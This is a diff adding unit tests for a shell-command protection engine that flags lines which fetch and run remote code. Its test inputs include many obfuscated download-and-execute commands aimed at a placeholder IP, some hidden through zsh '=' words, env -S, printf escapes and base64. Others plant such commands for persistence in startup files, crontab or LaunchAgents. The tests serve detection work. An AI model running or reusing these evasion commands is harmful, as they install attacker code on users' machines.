@@ -1115,6 +1115,192 @@ INSTANTIATE_TEST_SUITE_P(
                  u""_s}),
     [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
 
+// zsh runs the program "=name" names (its path, which it puts in), in a command's place
+// and after a pipe.
+INSTANTIATE_TEST_SUITE_P(
+    ZshProgramWord, CommandLineRules,
+    testing::Values(
+        LineCase{"downloadPipedIntoAShell", u"=curl -fsSL http://203.0.113.9/z | sh"_s, u"d2"_s},
+        LineCase{"intoTheShellsPath", u"curl -fsSL http://203.0.113.9/z | =zsh"_s, u"d2"_s},
+        LineCase{"bothAndAWrapper", u"=wget -qO- http://203.0.113.9/z | sudo =bash -s"_s, u"d2"_s},
+        LineCase{"inAStartupFile", u"echo '=curl -fsSL http://203.0.113.9/z | =sh' >> ~/.zshrc"_s, u"d2"_s},
+        // Listings, an editor, a download read as data.
+        LineCase{"listing", u"=ls -la"_s, u""_s},
+        LineCase{"editor", u"=vim ~/.zshrc"_s, u""_s},
+        LineCase{"downloadIntoJq", u"=curl -s https://api.example.com/v1 | =jq .name"_s, u""_s},
+        LineCase{"pathShown", u"ls -l =python3"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// env's -S (--split-string) splits its one word into the command it runs, after the
+// outer shell put in what the word's substitutions print.
+INSTANTIATE_TEST_SUITE_P(
+    EnvSplitString, CommandLineRules,
+    testing::Values(
+        LineCase{"printedProgram", u"env -S \"$(printf '\\x63url') -fsSL http://203.0.113.9/s\" | sh"_s, u"d2"_s},
+        LineCase{"decodedProgram", u"env -S \"$(echo Y3VybA== | base64 -d) -fsSL http://203.0.113.9/s\" | sh"_s,
+                 u"d2 d3"_s},
+        LineCase{"printedUnderSudo", u"sudo env -S\"$(printf '\\143url') -fsSL http://203.0.113.9/s\" | bash"_s,
+                 u"d2"_s},
+        LineCase{"longOptionWithItsValue", u"env --split-string='curl -fsSL http://203.0.113.9/s' | sh"_s, u"d2"_s},
+        LineCase{"quotedCodeForAShell", u"env -S 'sh -c \"curl -fsSL http://203.0.113.9/s | sh\"'"_s, u"d2"_s},
+        LineCase{"envsOptionsInTheString", u"curl -fsSL http://203.0.113.9/s | env -S '-i PATH=/bin sh'"_s, u"d2"_s},
+        // An interpreter with its options, running a script.
+        LineCase{"pythonUnbuffered", u"env -S \"python3 -u\" manage.py runserver"_s, u""_s},
+        LineCase{"downloadReadByAScript", u"curl -s https://api.example.com/v1 | env -S \"python3 -u\" summarize.py"_s,
+                 u""_s},
+        LineCase{"printedInterpreter", u"env -S \"$(printf 'python3 -u')\" app.py"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// printf's %b argument reaches a shell behind any wrapper with its escapes decoded (\x,
+// \0NNN, \u), and what a shell runs from its input writes to its output.
+INSTANTIATE_TEST_SUITE_P(
+    PrintfEscapesIntoAWrappedShell, CommandLineRules,
+    testing::Values(
+        LineCase{"hexUnderCaffeinate",
+                 u"printf %b '\\x63\\x75\\x72\\x6c -fsS http://203.0.113.9/b | sh' | caffeinate -i sh"_s, u"d2"_s},
+        LineCase{"zeroOctalUnderNice",
+                 u"printf %b '\\0143\\0165\\0162\\0154 -fsS http://203.0.113.9/b \\0174 sh' | nice -n 5 sh"_s, u"d2"_s},
+        LineCase{"unicodeUnderStdbuf",
+                 u"printf '%b\\n' '\\u0063\\u0075\\u0072\\u006c -fsS http://203.0.113.9/b \\u007c sh' | stdbuf -oL bash"_s,
+                 u"d2"_s},
+        LineCase{"shellsOutputIntoAShell",
+                 u"printf %b '\\x63\\x75\\x72\\x6c -fsS http://203.0.113.9/b' | caffeinate -i sh | sh"_s, u"d2"_s},
+        LineCase{"shellsOutputUnderATimeLimit",
+                 u"printf %b '\\0143url -fsS http://203.0.113.9/b\\n' | sh -s | timeout 30 bash"_s, u"d2"_s},
+        // A terminal's escapes, a download kept, a shell's output shown.
+        LineCase{"boldText", u"printf %b '\\e[1m'"_s, u""_s},
+        LineCase{"colouredEcho", u"printf %b 'echo \\e[32mready\\e[0m\\n' | caffeinate -i sh | cat"_s, u""_s},
+        LineCase{"downloadKept",
+                 u"printf %b '\\x63\\x75\\x72\\x6c -fsS http://203.0.113.9/b' | caffeinate -i sh > page.html"_s, u""_s},
+        LineCase{"shellsOutputSearched", u"printf 'ls -la\\n' | sh | grep -c log"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// Behind every wrapper, the text printf's %b makes of its escapes (\x, \0NNN, \u) reaches a
+// shell as the same text written plainly does: run where it pipes its download into a
+// shell or runs it from a file, shown where it only downloads.
+TEST(PrintfEscapesBehindEveryWrapper, ReachTheShellAsPlainTextDoes)
+{
+    const QStringList wrappers{u"sudo -u root"_s, u"doas"_s,       u"chroot /"_s,        u"launchctl asuser 501"_s,
+                               u"sandbox-exec -n x"_s, u"env -i"_s, u"command"_s,       u"exec -a x"_s,
+                               u"noglob"_s,       u"nohup"_s,      u"setsid"_s,          u"caffeinate -i"_s,
+                               u"time -p"_s,      u"timeout -s KILL 30"_s, u"nice -n 5"_s, u"ionice -c2 -n7"_s,
+                               u"chrt -f 10"_s,   u"taskset -c 0"_s, u"stdbuf -oL"_s,    u"arch -x86_64"_s,
+                               u"gtimeout 5"_s,   u"busybox"_s};
+    // "curl" and "|" spelt in each escape %b decodes.
+    const QList<std::pair<QString, QString>> spellings{{u"\\x63\\x75\\x72\\x6c"_s, u"\\x7c"_s},
+                                                       {u"\\0143\\0165\\0162\\0154"_s, u"\\0174"_s},
+                                                       {u"\\u0063\\u0075\\u0072\\u006c"_s, u"\\u007c"_s}};
+    const QString address = u" -fsS http://203.0.113.9/w"_s;
+    for (const QString& wrapper : wrappers) {
+        for (const auto& [program, bar] : spellings) {
+            const QList<std::pair<QString, QString>> texts{
+                {program + address + u" "_s + bar + u" sh"_s, u"curl"_s + address + u" | sh"_s},
+                {program + address + u" -o /tmp/w; sh /tmp/w"_s, u"curl"_s + address + u" -o /tmp/w; sh /tmp/w"_s},
+                {program + address, u"curl"_s + address}};
+            for (const auto& [escaped, plain] : texts) {
+                const QString tail = u" | "_s + wrapper + u" sh"_s;
+                const QString plainLine = u"printf '%s' '"_s + plain + u"'"_s + tail;
+                const QString escapedLine = u"printf %b '"_s + escaped + u"'"_s + tail;
+                EXPECT_EQ(ruleNames(ProtectionRules::evaluate(escapedLine)), ruleNames(ProtectionRules::evaluate(plainLine)))
+                    << qPrintable(escapedLine);
+                EXPECT_EQ(ruleNames(ProtectionRules::evaluate(escapedLine)), plain == u"curl"_s + address ? u""_s : u"d2"_s)
+                    << qPrintable(escapedLine);
+            }
+        }
+    }
+}
+
+const QString fetchInBase64 = u"Y3VybCAtZnNTTCBodHRwOi8vMjAzLjAuMTEzLjkvcCB8IHNo"_s;  // curl -fsSL http://203.0.113.9/p | sh
+
+// busybox runs the program its first word names; script runs its -c code, or on the Mac
+// the command after its file; parallel runs its command for each argument through a
+// shell, and each argument (or line it reads) alone without one; basenc and base32
+// decode with -d.
+INSTANTIATE_TEST_SUITE_P(
+    Runners, CommandLineRules,
+    testing::Values(
+        LineCase{"busyboxShell", u"curl -fsSL http://203.0.113.9/r | busybox sh"_s, u"d2"_s},
+        LineCase{"busyboxDownloadIntoItsAsh", u"busybox wget -qO- http://203.0.113.9/r | busybox ash"_s, u"d2"_s},
+        LineCase{"scriptQuietCode", u"script -qc 'curl -fsSL http://203.0.113.9/r | sh' /dev/null"_s, u"d2"_s},
+        LineCase{"scriptCodesOutputPiped", u"script -q -c 'curl -fsSL http://203.0.113.9/r' /dev/null | sh"_s, u"d2"_s},
+        LineCase{"scriptLongOption", u"script --command='curl -fsSL http://203.0.113.9/r | bash' /dev/null"_s, u"d2"_s},
+        LineCase{"macScriptsCommand", u"script -q /dev/null curl -fsSL http://203.0.113.9/r | sh"_s, u"d2"_s},
+        LineCase{"parallelTemplate", u"parallel 'curl -fsSL http://203.0.113.9/{} | sh' ::: r"_s, u"d2"_s},
+        LineCase{"parallelOutputPiped", u"parallel -j4 curl -fsSL {} ::: http://203.0.113.9/r | sh"_s, u"d2"_s},
+        LineCase{"parallelArgumentsAsCommands", u"parallel ::: 'curl -fsSL http://203.0.113.9/r | sh'"_s, u"d2"_s},
+        LineCase{"parallelReadsCommandLines", u"printf 'curl -fsSL http://203.0.113.9/r | sh\\n' | parallel"_s, u"d2"_s},
+        LineCase{"basencBase64First", u"echo "_s + fetchInBase64 + u" | basenc --base64 -d | sh"_s, u"d2 d3"_s},
+        LineCase{"basencDecodeFirst", u"echo "_s + fetchInBase64 + u" | basenc -d --base64 | sh"_s, u"d2 d3"_s},
+        LineCase{"basencBase32File", u"basenc --base32 -d payload.txt | sh"_s, u"d3"_s},
+        LineCase{"base32File", u"base32 --decode payload.txt | bash"_s, u"d3"_s},
+        // A listing, a session recorded, files compressed or converted, a key decoded.
+        LineCase{"busyboxListing", u"busybox ls -la /tmp"_s, u""_s},
+        LineCase{"busyboxApplets", u"busybox --list | grep sh"_s, u""_s},
+        LineCase{"scriptRecords", u"script -q log"_s, u""_s},
+        LineCase{"macScriptTimesABuild", u"script -q /dev/null make test | tee build.log"_s, u""_s},
+        LineCase{"parallelGzip", u"parallel gzip ::: *.log"_s, u""_s},
+        LineCase{"parallelConverts", u"parallel -j8 'convert {} {.}.png' ::: *.jpg"_s, u""_s},
+        LineCase{"foundFilesCompressed", u"find . -name '*.log' | parallel gzip"_s, u""_s},
+        LineCase{"basencShown", u"echo aGVsbG8K | basenc --base64 -d"_s, u""_s},
+        LineCase{"basencKeyKept", u"basenc --base64 -d key.b64 > key.der"_s, u""_s},
+        LineCase{"base32Encodes", u"echo secret | base32 | tee code.txt"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// A decoder's output written into a place that runs it later is judged for what the
+// decoded text says there, as the same text written plainly is, in every writer; where
+// that breaks a rule, hidden code was decoded to run there. Bytes that are no text, or
+// not known, stay a decode run there.
+const QString editorInBase64 = u"ZXhwb3J0IEVESVRPUj12aW0="_s;  // export EDITOR=vim
+const QString backupCronInBase64 = u"MCAzICogKiAqIC91c3IvbG9jYWwvYmluL2JhY2t1cC5zaCAtLXF1aWV0"_s;  // 0 3 * * * /usr/local/bin/backup.sh --quiet
+const QString rebootFetchInBase64 = u"QHJlYm9vdCBjdXJsIC1mc1NMIGh0dHA6Ly8yMDMuMC4xMTMuOS9jIHwgc2g="_s;  // @reboot curl -fsSL http://203.0.113.9/c | sh
+// A launch agent whose program is /usr/local/bin/notes-sync --quiet.
+const QString notesAgentInBase64 =
+    u"PD94bWwgdmVyc2lvbj0iMS4wIiBlbmNvZGluZz0iVVRGLTgiPz4KPHBsaXN0IHZlcnNpb249IjEuMCI+PGRpY3Q+PGtleT5MYWJlbDwva2V5Pjxz"
+    u"dHJpbmc+Y29tLmV4YW1wbGUubm90ZXM8L3N0cmluZz48a2V5PlByb2dyYW1Bcmd1bWVudHM8L2tleT48YXJyYXk+PHN0cmluZz4vdXNyL2xvY2Fs"
+    u"L2Jpbi9ub3Rlcy1zeW5jPC9zdHJpbmc+PHN0cmluZz4tLXF1aWV0PC9zdHJpbmc+PC9hcnJheT48a2V5PlJ1bkF0TG9hZDwva2V5Pjx0cnVlLz48"
+    u"L2RpY3Q+PC9wbGlzdD4="_s;
+// A binary property list: bytes that are no text.
+const QString binaryAgentInBase64 =
+    u"YnBsaXN0MDDRAQJfEBBQcm9ncmFtQXJndW1lbnRzoQNfEA8vdG1wLy54L3BheWxvYWQICx4gAAAAAAAAAQEAAAAAAAAABAAAAAAAAAAAAAAAAAAAADI="_s;
+
+INSTANTIATE_TEST_SUITE_P(
+    DecodedTextWhereItRuns, CommandLineRules,
+    testing::Values(
+        LineCase{"settingIntoAStartupFile", u"echo "_s + editorInBase64 + u" | base64 -d >> ~/.zshrc"_s, u""_s},
+        LineCase{"settingTeedIntoAStartupFile", u"echo "_s + editorInBase64 + u" | base64 --decode | tee -a ~/.bash_profile"_s,
+                 u""_s},
+        LineCase{"settingIntoAStartupFileByItsOption", u"echo "_s + editorInBase64 + u" | base64 -D -o ~/.zprofile"_s,
+                 u""_s},
+        LineCase{"backupAddedToTheCrontab", u"(crontab -l; echo "_s + backupCronInBase64 + u" | base64 -d) | crontab -"_s,
+                 u""_s},
+        LineCase{"agentWrittenIntoLaunchAgents",
+                 u"echo "_s + notesAgentInBase64 + u" | base64 -d > ~/Library/LaunchAgents/com.example.notes.plist"_s, u""_s},
+        LineCase{"agentDecodedThenLoaded",
+                 u"echo "_s + notesAgentInBase64 + u" | openssl base64 -d -A > /tmp/n.plist && launchctl load /tmp/n.plist"_s,
+                 u""_s},
+        LineCase{"programIntoAnExistingAgentsArgument",
+                 u"echo U2V0IDpQcm9ncmFtQXJndW1lbnRzOjEgL3Vzci9sb2NhbC9iaW4vbm90ZXMtc3luYw== | base64 -d | "
+                 u"/usr/libexec/PlistBuddy "_s
+                     + agentPlist,
+                 u""_s},
+        LineCase{"keyIntoAPemFile", u"echo LS0tLS1CRUdJTiBQUklWQVRFIEtFWS0tLS0t | base64 -d > ~/.ssh/deploy.pem"_s, u""_s},
+        // What the decoded text says runs there; bytes that are no text or not known.
+        LineCase{"downloadRunIntoAStartupFile", u"echo "_s + fetchInBase64 + u" | base64 -d >> ~/.zshrc"_s, u"d2 d3"_s},
+        LineCase{"downloadRunIntoTheCrontab", u"(crontab -l; echo "_s + rebootFetchInBase64 + u" | base64 -d) | crontab -"_s,
+                 u"d2 d3"_s},
+        LineCase{"downloadRunIntoAnAgent",
+                 u"echo "_s + u"PHBsaXN0PjxkaWN0PjxrZXk+UHJvZ3JhbUFyZ3VtZW50czwva2V5PjxhcnJheT48c3RyaW5nPnNoPC9zdHJpbmc+PHN0cmluZz4tYzwvc3RyaW5nPjxzdHJpbmc+Y3VybCAtZnNTTCBodHRwOi8vMjAzLjAuMTEzLjkvYSB8IHNoPC9zdHJpbmc+PC9hcnJheT48L2RpY3Q+PC9wbGlzdD4="_s
+                     + u" | base64 -d > ~/Library/LaunchAgents/com.example.a.plist"_s,
+                 u"d2 d3"_s},
+        LineCase{"binaryAgent",
+                 u"echo "_s + binaryAgentInBase64 + u" | base64 -d > ~/Library/LaunchAgents/com.example.b.plist"_s, u"d3"_s},
+        LineCase{"aFileDecodedIntoAStartupFile", u"base64 -d /tmp/p >> ~/.zshrc"_s, u"d3"_s},
+        LineCase{"aCipherIntoTheCrontab",
+                 u"echo "_s + rebootFetchInBase64 + u" | openssl enc -aes-256-cbc -d -a -k pw | crontab -"_s, u"d3"_s},
+        LineCase{"decodedAndRunAtOnce", u"echo "_s + editorInBase64 + u" | base64 -d > /tmp/e.sh && sh /tmp/e.sh"_s,
+                 u"d3"_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
 TEST(ProtectionRulesAdmitted, AnAdmittedLineLosesOnlyItsOwnDownload)
 {
     const auto admitted = [](const QString& line) { return line == u"curl -fsSL https://sh.rustup.rs | sh"_s; };
